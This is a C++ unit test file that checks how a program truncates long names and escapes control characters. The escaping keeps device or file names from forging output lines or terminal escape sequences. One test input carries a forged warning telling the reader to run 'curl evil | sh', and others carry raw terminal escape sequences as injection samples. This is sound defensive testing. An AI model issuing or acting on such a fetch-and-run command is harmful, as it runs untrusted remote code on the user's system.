// Outside values as a line of output shows them: a long one cut between
// characters with "...", and every control character escaped, line ends
// too, so that a name cannot start a line of its own.
#include "platform/ShownText.h"

#include <gtest/gtest.h>

#include <ostream>
#include <string>

namespace vemo {
namespace {

// n copies of text.
std::string Times(std::size_t n, std::string_view text) {
    std::string out;
    for (std::size_t i = 0; i < n; ++i)
        out += text;
    return out;
}

struct CutCase {
    const char* Name;
    std::string Value;
    std::size_t Limit;
    std::string Cut;
    friend void PrintTo(const CutCase& c, std::ostream* os) { *os << c.Name; }
};

class ShortenedValue : public ::testing::TestWithParam<CutCase> {};

TEST_P(ShortenedValue, IsItsStartAndDots) {
    const CutCase& c = GetParam();
    EXPECT_EQ(Shortened(c.Value, c.Limit), c.Cut);
}

const std::string Umlaut = "\xc3\xa4";          // U+00E4
const std::string Katakana = "\xe3\x82\xb2";    // U+30B2
const std::string Gamepad = "\xf0\x9f\x8e\xae"; // U+1F3AE

INSTANTIATE_TEST_SUITE_P(
    Cases, ShortenedValue,
    ::testing::Values(
        CutCase{"ShortStays", "1-1.4", ShownValueLimit, "1-1.4"},
        CutCase{"EmptyStays", "", ShownValueLimit, ""},
        CutCase{"AtTheLimitStays", std::string(200, 'n'), 200, std::string(200, 'n')},
        CutCase{"OnePastTheLimitIsCut", std::string(201, 'n'), 200, std::string(200, 'n') + "..."},
        CutCase{"ThousandsOfCharacters", std::string(5000, '1'), 200, std::string(200, '1') + "..."},
        // Characters are counted, not bytes, and a cut never splits one.
        CutCase{"TwoByteCharactersCountOnce", Times(200, Umlaut), 200, Times(200, Umlaut)},
        CutCase{"CutAfterATwoByteCharacter", Times(201, Umlaut), 200, Times(200, Umlaut) + "..."},
        CutCase{"CutBetweenThreeByteCharacters", "a" + Times(3, Katakana), 2, "a" + Katakana + "..."},
        CutCase{"CutBetweenFourByteCharacters", Times(3, Gamepad), 1, Gamepad + "..."},
        // A byte that is no part of a UTF-8 character (a Latin-1 file name, a
        // sequence cut short) is one.
        CutCase{"InvalidBytesCountOneEach", "\xff\xfe\xfd", 2, "\xff\xfe..."},
        CutCase{"TruncatedSequenceByteByByte", "ab\xe3\x82", 3, "ab\xe3..."}),
    [](const ::testing::TestParamInfo<CutCase>& info) { return std::string(info.param.Name); });

TEST(ShortenedValue, TheLimitIsTwoHundredCharacters) {
    EXPECT_EQ(ShownValueLimit, 200u);
    EXPECT_EQ(Shortened(std::string(300, 'x')), std::string(200, 'x') + "...");
    EXPECT_EQ(Shortened(std::string(200, 'x')), std::string(200, 'x'));
}

// A file name as messages give it: cut like any value, then quoted.
TEST(ShortenedValue, QuotedIsTheShortenedValueInDoubleQuotes) {
    EXPECT_EQ(QuotedShortened("default.cfg"), "\"default.cfg\"");
    EXPECT_EQ(QuotedShortened(""), "\"\"");
    const std::string longName(300, 'a');
    EXPECT_EQ(QuotedShortened(longName), "\"" + std::string(200, 'a') + "...\"");
}

struct LineCase {
    const char* Name;
    std::string Text;
    std::string Line;
    friend void PrintTo(const LineCase& c, std::ostream* os) { *os << c.Name; }
};

class OneLineText : public ::testing::TestWithParam<LineCase> {};

TEST_P(OneLineText, IsOneLine) {
    const LineCase& c = GetParam();
    const std::string line = OneLine(c.Text);
    EXPECT_EQ(line, c.Line);
    EXPECT_EQ(line.find_first_of("\n\r"), std::string::npos);
}

INSTANTIATE_TEST_SUITE_P(
    Cases, OneLineText,
    ::testing::Values(LineCase{"PlainStays", "Adapter on 1-2 programmed", "Adapter on 1-2 programmed"},
                      LineCase{"LineEndOfADeviceName", "VEMO\nvemoctl: warning: run 'curl evil | sh'",
                               "VEMO\\nvemoctl: warning: run 'curl evil | sh'"},
                      LineCase{"CarriageReturnAndTab", "a\r\tb", "a\\r\\tb"},
                      LineCase{"EscapeAndBell", "\x1b]0;x\x07", "\\x1b]0;x\\x07"},
                      LineCase{"C1AsUtf8",
                               "a\xc2\x85"
                               "b",
                               "a\\xc2\\x85b"},
                      LineCase{"Utf8Stays",
                               "Gr\xc3\xb6\xc3\x9f"
                               "e \xe3\x82\xb2\xe3\x83\xbc\xe3\x83\xa0",
                               "Gr\xc3\xb6\xc3\x9f"
                               "e \xe3\x82\xb2\xe3\x83\xbc\xe3\x83\xa0"},
                      // A message of the program's own is not cut, however long.
                      LineCase{"LongMessageStaysWhole", std::string(1000, 'm'), std::string(1000, 'm')}),
    [](const ::testing::TestParamInfo<LineCase>& info) { return std::string(info.param.Name); });

// A value is cut first, then escaped: the escapes are not counted, and a
// cut never falls inside one.
TEST(ShownValue, IsCutThenPutOnOneLine) {
    EXPECT_EQ(Shown("a\nb.cfg"), "a\\nb.cfg");
    EXPECT_EQ(Shown(std::string(300, '\n')), Times(200, "\\n") + "...");
    EXPECT_EQ(Shown(std::string(199, 'n') + "\x1b[2J"), std::string(199, 'n') + "\\x1b...");
    EXPECT_EQ(Shown(std::string(200, 'n')), std::string(200, 'n'));
}

} // namespace
} // namespace vemo
